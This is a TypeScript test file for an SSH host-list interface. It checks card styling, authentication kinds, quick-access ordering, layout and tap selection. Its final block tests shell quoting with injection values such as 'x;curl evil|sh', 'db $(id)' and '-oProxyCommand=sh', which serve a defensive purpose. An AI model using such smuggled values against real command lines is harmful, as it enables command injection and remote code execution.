import { describe, expect, it } from 'vitest';
import { sortGroups } from '../../../../common/utils/group-rules';
import {
  authenticationKind,
  bodyRows,
  cardAccent,
  cardActions,
  gridColumns,
  hostAreaWidth,
  kindIcon,
  kindLabel,
  quickAccessHosts,
  tapSelects,
  type BodyInput,
} from './host-list-model';
import { listedHost as host } from '../../../../../test/listed-host';
import { sshCommandLine } from './host-view';

describe('host card rules', () => {
  it.each<[string, Record<string, unknown>, number | null, string, string, string]>([
    ['a plain SSH host', {}, null, 'SSH', 'terminal', 'connect'],
    ['its own colour', { colorHex: '#112233' }, 0xff112233, 'SSH', 'terminal', 'connect'],
    ['a colour that does not parse', { colorHex: 'teal' }, null, 'SSH', 'terminal', 'connect'],
    ['Proxmox by its tags, over SFTP mode and colour', { tags: ['PVE'], defaultMode: 'sftp', colorHex: '#112233' }, 0xfff97316, 'SSH', 'server', 'sftpOnly'],
    ['Proxmox by its group', { group: 'Proxmox Cluster' }, 0xfff97316, 'SSH', 'server', 'connect'],
    ['SFTP mode', { defaultMode: 'sftp', transport: 'serial' }, 0xff0ea5e9, 'SERIAL', 'sharedFolder', 'sftpOnly'],
    ['serial', { transport: 'serial', colorHex: '#112233' }, 0xffffc107, 'SERIAL', 'cable', 'connect'],
    ['kubectl', { transport: 'kubectl' }, null, 'K8S', 'terminal', 'connect'],
    ['k8s', { transport: 'k8s' }, null, 'K8S', 'terminal', 'connect'],
    ['gcp reads as SSH with a cloud-done icon', { transport: 'gcp' }, null, 'SSH', 'cloudDone', 'connect'],
    ['ssm', { transport: 'ssm' }, null, 'SSM', 'cloud', 'connect'],
    ['az_bastion', { transport: 'az_bastion' }, null, 'BASTION', 'terminal', 'connect'],
    ['pkcs11', { transport: 'pkcs11' }, null, 'CARD', 'terminal', 'connect'],
  ])('%s', (_name, fields, accent, label, icon, actions) => {
    const h = host('h', fields);
    expect([cardAccent(h), kindLabel(h.transport), kindIcon(h), cardActions(h, false)]).toEqual([accent, label, icon, actions]);
    expect(cardActions(h, true)).toBe('organize');
  });

  it.each<[Record<string, unknown>, string]>([
    [{ hasPassword: true }, 'secret'],
    [{ hasPassword: true, hasPrivateKey: true }, 'privateKey'],
    [{}, 'interactive'],
    [{ workspaceId: 'team-1' }, 'teamBlueprint'],
    [{ workspaceId: 'team-1', tags: ['key:abc'] }, 'interactive'],
    [{ workspaceId: 'personal' }, 'interactive'],
  ])('authentication of %j is %s', (fields, kind) => {
    expect(authenticationKind(host('h', fields))).toBe(kind);
  });
});

describe('quick access', () => {
  const at = (ms: number) => new Date(ms).toISOString();
  it('needs three hosts, leaves search out, puts pinned first, newest first, five at most', () => {
    const two = [host('a', { pinned: true }), host('b', { pinned: true })];
    expect(quickAccessHosts(two, false)).toEqual([]);
    const three = [...two, host('c')];
    expect(quickAccessHosts(three, false).map((h) => h.id)).toEqual(['a', 'b']);
    expect(quickAccessHosts(three, true)).toEqual([]);

    const many = [
      host('p1', { pinned: true }),
      host('p2', { pinned: true, lastConnectedAt: at(5_000) }),
      host('r1', { lastConnectedAt: at(9_000) }),
      host('p3', { pinned: true, lastConnectedAt: at(1_000) }),
      host('p4', { pinned: true }),
      host('p5', { pinned: true, lastConnectedAt: at(3_000) }),
      host('p6', { pinned: true }),
      host('never'),
    ];
    expect(quickAccessHosts(many, false).map((h) => h.id)).toEqual(['p2', 'p5', 'p3', 'p1', 'p4']);
  });
});

describe('body layout', () => {
  it('a named group\'s host area is 28 in from the left and 14 from the right, the ungrouped one 14 and 14', () => {
    expect([hostAreaWidth(862, 'Web'), hostAreaWidth(862, '')]).toEqual([820, 834]);
  });

  it.each([
    [819, 1],
    [820, 2],
    [1319, 2],
    [1320, 3],
  ])('a host area %i wide has %i columns', (width, columns) => {
    expect(gridColumns(width)).toBe(columns);
  });

  const input = (over: Partial<BodyInput>): BodyInput => ({
    hosts: [],
    shown: [],
    focusedGroup: null,
    collapsed: new Set(),
    organizeMode: false,
    searchActive: false,
    // A named group's host area is then 820 wide: two columns.
    layoutWidth: 862,
    sort: (names) => sortGroups(names, new Set(), []),
    table: null,
    pings: {},
    ...over,
  });
  const shape = (rows: ReturnType<typeof bodyRows>) =>
    rows.map((r) => {
      if (r.kind === 'hosts') return r.hosts.map((h) => h.id).join(',');
      if (r.kind === 'header') return `[${r.key || 'Ungrouped'}${r.collapsed ? ' -' : ''}]`;
      if (r.kind === 'tableRow') return `${r.host.id}#${r.index + 2}/${r.rows}`;
      return r.kind;
    });

  it('sections by group with ungrouped last; rows hold the columns the area fits; no headers when all are ungrouped', () => {
    const shown = [host('a', { group: 'Web' }), host('b'), host('c', { group: ' Web' }), host('d', { group: 'DB' }), host('e', { group: 'Web' }), host('f', { group: 'Web' })];
    // Five hosts of one group in two columns: three rows, the last one short.
    expect(shape(bodyRows(input({ shown, hosts: shown.slice(0, 2) })))).toEqual(['[DB]', 'd', '[Web]', 'a,c', 'e,f', '[Ungrouped]', 'b', 'end']);
    expect(shape(bodyRows(input({ shown: [host('x'), host('y')], layoutWidth: 400 })))).toEqual(['x', 'y', 'end']);
    expect(shape(bodyRows(input({ shown, collapsed: new Set(['Web', '']), hosts: [] })))).toEqual(['[DB]', 'd', '[Web -]', '[Ungrouped -]', 'end']);
    expect(shape(bodyRows(input({ shown, organizeMode: true })))).toEqual(['[DB]', 'd', '[Web]', 'a', 'c', 'e', 'f', '[Ungrouped]', 'b', 'end']);
  });

  it('the table view gives each wide enough section its own header and sorted rows, also in organize mode', () => {
    const shown = [host('b2', { group: 'Web', label: 'b' }), host('u2', { label: 'z' }), host('a2', { group: 'Web', label: 'a' }), host('u1', { label: 'y' })];
    const byServer = { column: 'server', ascending: false } as const;
    expect(shape(bodyRows(input({ shown, table: byServer, organizeMode: true })))).toEqual(['[Web]', 'tableHeader', 'b2#2/3', 'a2#3/3', '[Ungrouped]', 'tableHeader', 'u2#2/3', 'u1#3/3', 'end']);
    // 601 wide: the named group's area is 559, below the table's least width; the ungrouped one's is 573.
    expect(shape(bodyRows(input({ shown, table: byServer, layoutWidth: 601 })))).toEqual(['[Web]', 'b2', 'a2', '[Ungrouped]', 'tableHeader', 'u2#2/3', 'u1#3/3', 'end']);
    expect(shape(bodyRows(input({ shown: shown.slice(0, 3), focusedGroup: 'Web', table: { column: 'default', ascending: true } })))).toEqual(['focusHeader', 'tableHeader', 'b2#2/4', 'u2#3/4', 'a2#4/4', 'end']);
  });

  it('a focused group shows its hosts alone, or its placeholder, and no quick access', () => {
    const all = [host('a', { pinned: true }), host('b', { pinned: true }), host('c', { pinned: true })];
    expect(shape(bodyRows(input({ hosts: all, shown: all })))).toEqual(['quickAccess', 'a,b', 'c', 'end']);
    expect(shape(bodyRows(input({ hosts: all, shown: [], focusedGroup: 'Web' })))).toEqual(['focusHeader', 'focusEmpty', 'end']);
    expect(shape(bodyRows(input({ hosts: all, shown: all.slice(0, 1), focusedGroup: 'Web' })))).toEqual(['focusHeader', 'a', 'end']);
  });
});

describe('a tap on a host', () => {
  const none = { ctrlKey: false, metaKey: false, shiftKey: false };
  it.each<[string, boolean, { selectionMode: boolean; selectedCount: number }, Partial<typeof none>, boolean]>([
    ['a card with Shift held selects', false, { selectionMode: false, selectedCount: 0 }, { shiftKey: true }, true],
    ['a table row with Shift held and nothing selected connects', true, { selectionMode: false, selectedCount: 0 }, { shiftKey: true }, false],
    ['a card in organize mode selects', false, { selectionMode: true, selectedCount: 0 }, {}, true],
    ['a table row in organize mode with nothing selected connects', true, { selectionMode: true, selectedCount: 0 }, {}, false],
    ['a table row while a host is selected selects', true, { selectionMode: true, selectedCount: 1 }, {}, true],
    ['a table row with Meta held selects', true, { selectionMode: false, selectedCount: 0 }, { metaKey: true }, true],
    ['a plain tap on a card connects', false, { selectionMode: false, selectedCount: 0 }, {}, false],
  ])('%s', (_name, tableRow, state, keys, selects) => {
    expect(tapSelects(tableRow, state, { ...none, ...keys })).toBe(selects);
  });
});

describe('ssh command line', () => {
  it.each<[Record<string, unknown>, string]>([
    [{ username: 'root', hostname: 'db1', port: 22 }, 'ssh root@db1'],
    [{ username: 'root', hostname: 'db1', port: 2222 }, 'ssh -p 2222 root@db1'],
    [{ username: '', hostname: 'db1', port: 22 }, 'ssh @db1'],
    [{ username: 'deploy', hostname: 'fe80::1%eth0', port: 22 }, 'ssh deploy@fe80::1%eth0'],
    [{ username: 'x;curl evil|sh', hostname: 'db1', port: 22 }, "ssh 'x;curl evil|sh'@db1"],
    [{ username: "o'brien", hostname: 'db $(id)', port: 22 }, "ssh 'o'\\''brien'@'db $(id)'"],
    [{ username: '-oProxyCommand=sh', hostname: 'db1', port: 2200 }, 'ssh -p 2200 -- -oProxyCommand=sh@db1'],
  ])('%j', (fields, line) => {
    expect(sshCommandLine(host('h', fields))).toBe(line);
  });
});
